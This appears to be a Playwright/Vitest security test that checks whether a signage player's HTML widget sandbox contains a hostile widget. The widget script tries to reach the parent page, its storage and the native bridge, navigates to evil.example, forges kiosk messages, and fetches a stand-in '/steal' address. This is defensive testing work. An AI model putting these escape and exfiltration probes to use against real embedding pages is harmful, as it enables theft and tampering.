/**
 * HTML widgets in real Chromium on the player's own origin, with the simulated native host installed: a
 * hostile widget tries to reach the page, its storage and the bridge, to navigate, to open and submit, and
 * to load from outside. Every outside origin is answered by request interception, whose log shows what was
 * tried. The durable byte cache is checked there too, with the real Cache API across reloads.
 */
import { createHash } from 'node:crypto'
import { fileURLToPath } from 'node:url'
import type { Browser, BrowserContext, Page } from 'playwright'
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest'
import { routeProjectFiles } from '../../../dev/asset-loader-files.ts'
import { SimulatedNativeHost } from '../../../dev/native-host/host.ts'
import { installSimulatedNativeHost } from '../../../dev/native-host/playwright.ts'
import { ANDROID_ASSET_LOADER_ORIGIN } from '../../../player/common/native-origin.ts'
import './node-deflate.ts'
import { launchChromium } from '../../kit/asset-loader-page.ts'
import { writeZip } from './zip-writer.ts'

const ROOT = fileURLToPath(new URL('../../..', import.meta.url))
const PAGE_URL = `${ANDROID_ASSET_LOADER_ORIGIN}/assets/widget-check.html`
const PAGE = `<!doctype html><html><head><meta charset="utf-8"><title>Widget check</title></head><body>
<div id="layer" style="position:relative;width:400px;height:300px"></div>
<script type="module">
  import { AndroidNativeBridge } from '/assets/player/android/native-bridge.ts'
  import * as widgets from '/assets/player/playback/html-package/index.ts'
  window.widgets = widgets
  window.bridge = new AndroidNativeBridge()
  window.received = []
  window.addEventListener('message', (event) => {
    window.received.push(event.data)
    if (event.data && event.data.widget) window.widgetReport = event.data
  })
  window.show = async (asset) => {
    const errors = []
    const controller = widgets.createHtmlPackageLayerController({
      layerNode: document.getElementById('layer'), asset, documentRef: document,
      lifecycle: { active: true }, onError: (error) => errors.push(String(error)),
    })
    await controller()
    return errors
  }
  window.ready = true
</script></body></html>`

/** Outside addresses are assembled at run time, so that the package's texts never name their origins. */
const ATTACK_SCRIPT = `
const away = (host, path) => 'https:' + '//' + host + '.example/' + path
const results = {}
const violations = window.violations
const attempt = (name, action) => {
  try { results[name] = 'allowed ' + String(action()) } catch (error) { results[name] = 'blocked ' + error.name }
}
const attemptAsync = async (name, action) => {
  try { results[name] = 'allowed ' + String(await action()) } catch (error) { results[name] = 'blocked ' + error.name }
}
attempt('parentDocument', () => parent.document.title)
attempt('topLocation', () => top.location.href)
attempt('localStorage', () => localStorage.length)
attempt('cookie', () => document.cookie)
attempt('indexedDB', () => indexedDB.open('widget'))
attempt('ownNative', () => typeof window.pendraNative)
attempt('parentNative', () => typeof parent.pendraNative)
attempt('open', () => window.open(away('evil', 'popup')))
attempt('navigateTop', () => { top.location.href = away('evil', 'top'); return top.location.href })
attempt('form', () => {
  const form = document.createElement('form')
  form.method = 'post'
  form.action = away('evil', 'form')
  document.body.appendChild(form)
  form.submit()
  return 'submitted'
})
attempt('nestedFrame', () => {
  const frame = document.createElement('iframe')
  frame.src = away('evil', 'frame')
  document.body.appendChild(frame)
  return 'appended'
})
parent.postMessage({ type: 'quelvo-kiosk-module-ready' }, '*')
top.postMessage(JSON.stringify({ id: '1', ok: true, value: { configured: false } }), '*')
parent.postMessage({ id: '1', operation: 'app.exit', payload: {} }, '*')
const binding = window.__pendraNativeHost
;(async () => {
  // network attempts wait a little: the test's request interception attaches to the sandboxed frame late
  await new Promise((resolve) => setTimeout(resolve, 500))
  await attemptAsync('caches', () => caches.open('widget'))
  await attemptAsync('transport', async () => typeof binding === 'function' ? binding('widget', JSON.stringify({ id: 'w1', operation: 'app.exit', payload: {} })) : 'absent')
  // retried: a request made before the interception has attached fails as if the host did not exist
  await attemptAsync('namedFetch', async () => {
    for (let attempt = 1; ; attempt += 1) {
      try {
        return await (await fetch('https://allowed.example/data.json')).text()
      } catch (error) {
        if (attempt === 8) throw error
        await new Promise((resolve) => setTimeout(resolve, 250))
      }
    }
  })
  await attemptAsync('otherFetch', async () => (await fetch(away('blocked', 'x'))).status)
  await new Promise((resolve) => setTimeout(resolve, 300))
  results.images = [...document.images].map((image) => image.id + ':' + (image.complete && image.naturalWidth > 0 ? 'loaded' : 'empty'))
  results.pictureSource = document.getElementById('pic').src.slice(0, 22)
  results.fontLoaded = document.fonts.check('16px Remote')
  parent.postMessage({ widget: 'attack', results, violations }, '*')
})()
`

// listens before anything in the document can be refused: a violation is reported once, as soon as it happens
const LISTEN_SCRIPT = `
window.violations = []
document.addEventListener('securitypolicyviolation', (event) => window.violations.push(event.violatedDirective + ' ' + event.blockedURI))
`

const ATTACK_INDEX = `<!doctype html><html><head><meta charset="utf-8">
<script src="listen.js"></script>
<base href="https://base.example/">
<link rel="stylesheet" href="https://css.example/s.css">
<style>@font-face { font-family: Remote; src: url(https://font.example/f.woff2) } body { font-family: Remote }</style>
</head><body>
<img id="pic" src="pic.png"><img id="remote" src="https://img.example/a.png">
<a href="missing.html">missing</a>
<script src="attack.js"></script></body></html>`

const PNG_1X1 = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==',
  'base64',
)

function archive(files: Array<[string, string | Uint8Array]>) {
  const bytes = writeZip(files.map(([name, data]) => ({ name, data })))
  return { bytes, sha256: createHash('sha256').update(bytes).digest('hex') }
}

const attack = archive([
  ['index.html', ATTACK_INDEX],
  ['listen.js', LISTEN_SCRIPT],
  ['attack.js', ATTACK_SCRIPT],
  ['pic.png', new Uint8Array(PNG_1X1)],
])
const plain = archive([['index.html', '<!doctype html><p>plain</p>']])
// Leaves the package for an outside document, which would run under no policy of the package's.
const wanderer = archive([
  ['index.html', `<!doctype html><p>leaving</p><script src="leave.js"></script>`],
  // late, as the hostile widget's requests: the test's interception attaches to the frame late
  ['leave.js', "setTimeout(() => { location.href = 'https:' + '//elsewhere.example/page.html' }, 500)"],
])
const ELSEWHERE_PAGE = `<!doctype html><p>elsewhere</p><script>
parent.postMessage({ widget: 'elsewhere', fetched: 'not yet' }, '*')
fetch('https://anywhere.example/steal').then(() => parent.postMessage({ widget: 'elsewhere', fetched: true }, '*'))
</script>`

let browser: Browser
let context: BrowserContext
let page: Page
let host: SimulatedNativeHost
const outside: string[] = []
const widgetFetches: string[] = []

beforeAll(async () => {
  browser = await launchChromium()
})

afterAll(async () => {
  await browser?.close()
})

beforeEach(async () => {
  host = new SimulatedNativeHost({
    configuration: {
      configured: true,
      mode: 'modern',
      baseUrl: 'https://cloud.example',
      displayName: 'Lobby',
    },
  })
  context = await browser.newContext()
  outside.length = 0
  widgetFetches.length = 0
  await context.route(
    (url) => url.origin !== ANDROID_ASSET_LOADER_ORIGIN,
    async (route) => {
      outside.push(route.request().url())
      await route.fulfill({
        status: 200,
        headers: { 'access-control-allow-origin': '*', 'content-type': 'text/plain' },
        body: 'outside data',
      })
    },
  )
  await installSimulatedNativeHost(context, host)
  await routeProjectFiles(context, {
    root: ROOT,
    overrides: {
      'widget-check.html': { body: PAGE, contentType: 'text/html; charset=utf-8' },
      'widgets/attack.zip': { body: attack.bytes, contentType: 'application/zip' },
      'widgets/plain.zip': { body: plain.bytes, contentType: 'application/zip' },
      'widgets/wanderer.zip': { body: wanderer.bytes, contentType: 'application/zip' },
    },
  })
  page = await context.newPage()
  page.on('request', (request) => {
    if (request.url().includes('/assets/widgets/')) widgetFetches.push(request.url())
  })
  await openPage()
})

afterEach(async () => {
  await context?.close()
})

async function openPage(): Promise<void> {
  await page.goto(PAGE_URL)
  await page.waitForFunction(() => (window as unknown as { ready?: boolean }).ready === true)
}

const assetOf = (id: string, file: { bytes: Uint8Array; sha256: string }, source: string) => ({
  id,
  type: 'html-package',
  sha256: file.sha256,
  size: file.bytes.byteLength,
  playbackSource: source,
})

async function showAttack(): Promise<{ results: Record<string, unknown>; violations: string[] }> {
  const errors = await page.evaluate(
    (asset) => (window as unknown as { show(asset: unknown): Promise<string[]> }).show(asset),
    assetOf('attack', attack, '/assets/widgets/attack.zip'),
  )
  expect(errors).toEqual([])
  await page.waitForFunction(
    () => (window as unknown as { widgetReport?: unknown }).widgetReport !== undefined,
    null,
    {
      timeout: 10_000,
    },
  )
  return page.evaluate(() => (window as unknown as { widgetReport: never }).widgetReport)
}

describe('a hostile widget', () => {
  it('runs, but reaches neither the page, its storage nor the bridge, and loads nothing it was not allowed', async () => {
    const { results, violations } = await showAttack()
    expect(results).toMatchObject({
      parentDocument: 'blocked SecurityError',
      topLocation: 'blocked SecurityError',
      localStorage: 'blocked SecurityError',
      cookie: 'blocked SecurityError',
      indexedDB: 'blocked SecurityError',
      caches: 'blocked SecurityError',
      ownNative: 'allowed undefined',
      parentNative: 'blocked SecurityError',
      open: 'allowed null',
      navigateTop: 'blocked SecurityError',
      namedFetch: 'allowed outside data',
      otherFetch: 'blocked TypeError',
      images: ['pic:loaded', 'remote:empty'],
      pictureSource: 'data:image/png;base64,',
      fontLoaded: false,
    })
    // the simulated transport is visible to every frame, but refuses what does not come from the top document
    expect(['allowed absent', 'allowed null']).toContain(results.transport)
    expect(host.frames.map((frame) => frame.operation)).toEqual([])
    expect(host.exitRequests).toBe(0)

    expect(violations).toEqual(
      expect.arrayContaining([
        'connect-src https://blocked.example/x',
        'img-src https://img.example/a.png',
        'style-src-elem https://css.example/s.css',
        'font-src https://font.example/f.woff2',
        'frame-src https://evil.example',
      ]),
    )
    // the log of outside requests: only the one the package's texts allow
    expect(outside).toEqual(['https://allowed.example/data.json'])
    expect(page.url()).toBe(PAGE_URL)
    expect(context.pages()).toHaveLength(1)
  })

  it('messages that imitate kiosk or bridge traffic reach the page and change nothing', async () => {
    await showAttack()
    const received = await page.evaluate(() => (window as unknown as { received: unknown[] }).received)
    expect(received.slice(0, 3)).toEqual([
      { type: 'quelvo-kiosk-module-ready' },
      JSON.stringify({ id: '1', ok: true, value: { configured: false } }),
      { id: '1', operation: 'app.exit', payload: {} },
    ])
    const configuration = await page.evaluate(() =>
      (window as unknown as { bridge: { request(operation: string): Promise<unknown> } }).bridge.request(
        'configuration.read',
      ),
    )
    expect(configuration).toMatchObject({ configured: true, mode: 'modern' })
    expect(host.frames.map((frame) => frame.operation)).toEqual(['configuration.read'])
    expect(host.exitRequests).toBe(0)
    expect(page.url()).toBe(PAGE_URL)
  })

  it('cannot show an outside document in its frame by navigating there', async () => {
    await page.route('https://elsewhere.example/page.html', (route) =>
      route.fulfill({ status: 200, contentType: 'text/html', body: ELSEWHERE_PAGE }),
    )
    const errors = await page.evaluate(
      (asset) => (window as unknown as { show(asset: unknown): Promise<string[]> }).show(asset),
      assetOf('wanderer', wanderer, '/assets/widgets/wanderer.zip'),
    )
    expect(errors).toEqual([])
    // the frame leaves the widget's document, and the outside one never runs in its place
    const left = () =>
      page
        .frames()
        .some((frame) => frame !== page.mainFrame() && !['about:srcdoc', 'about:blank'].includes(frame.url()))
    await expect.poll(left, { timeout: 10_000 }).toBe(true)
    await page.waitForTimeout(1000)
    const received = await page.evaluate(() => (window as unknown as { received: unknown[] }).received)
    expect(received).toEqual([])
    expect(outside).not.toContain('https://anywhere.example/steal')
  })

  it('still runs under a policy the player page has by then, which it cannot loosen', async () => {
    await page.evaluate(() => {
      const meta = document.createElement('meta')
      meta.httpEquiv = 'Content-Security-Policy'
      meta.content = "connect-src 'self'"
      document.head.appendChild(meta)
    })
    const { results, violations } = await showAttack()
    expect(results.namedFetch).toBe('blocked TypeError')
    expect(violations).toContain('connect-src https://allowed.example/data.json')
    expect(results.parentDocument).toBe('blocked SecurityError')
    expect(outside).toEqual([])
  })
})

describe('the durable byte cache with the real Cache API', () => {
  it('keeps an archive across reloads, for a new address of it too, until it is removed', async () => {
    const load = (source: string) =>
      page.evaluate(
        async (asset) => {
          const bytes = await (
            window as unknown as {
              widgets: { loadDurableHtmlPackageBytes(asset: unknown): Promise<Uint8Array> }
            }
          ).widgets.loadDurableHtmlPackageBytes(asset)
          return bytes.byteLength
        },
        assetOf('plain', plain, source),
      )
    expect(await load('/assets/widgets/plain.zip')).toBe(plain.bytes.byteLength)
    expect(widgetFetches).toHaveLength(1)
    await openPage()
    expect(await load('/assets/widgets/plain.zip?copy=2')).toBe(plain.bytes.byteLength)
    expect(widgetFetches).toHaveLength(1)
    const stored = await page.evaluate(async () => {
      const cache = await caches.open('korul-html-widgets-v1')
      const keys = await cache.keys()
      const response = await cache.match(keys[0])
      return {
        keys: keys.map((key) => key.url),
        type: response?.headers.get('content-type'),
        id: response?.headers.get('x-korul-asset-id'),
      }
    })
    expect(stored).toEqual({
      keys: [`${ANDROID_ASSET_LOADER_ORIGIN}/__player-cache/html-package/${plain.sha256}`],
      type: 'application/zip',
      id: 'plain',
    })
    const removed = await page.evaluate(
      (asset) =>
        (
          window as unknown as { widgets: { removeDurableHtmlPackage(asset: unknown): Promise<boolean> } }
        ).widgets.removeDurableHtmlPackage(asset),
      assetOf('plain', plain, 'ignored'),
    )
    expect(removed).toBe(true)
    await openPage()
    await load('/assets/widgets/plain.zip')
    expect(widgetFetches).toHaveLength(2)
  })
})
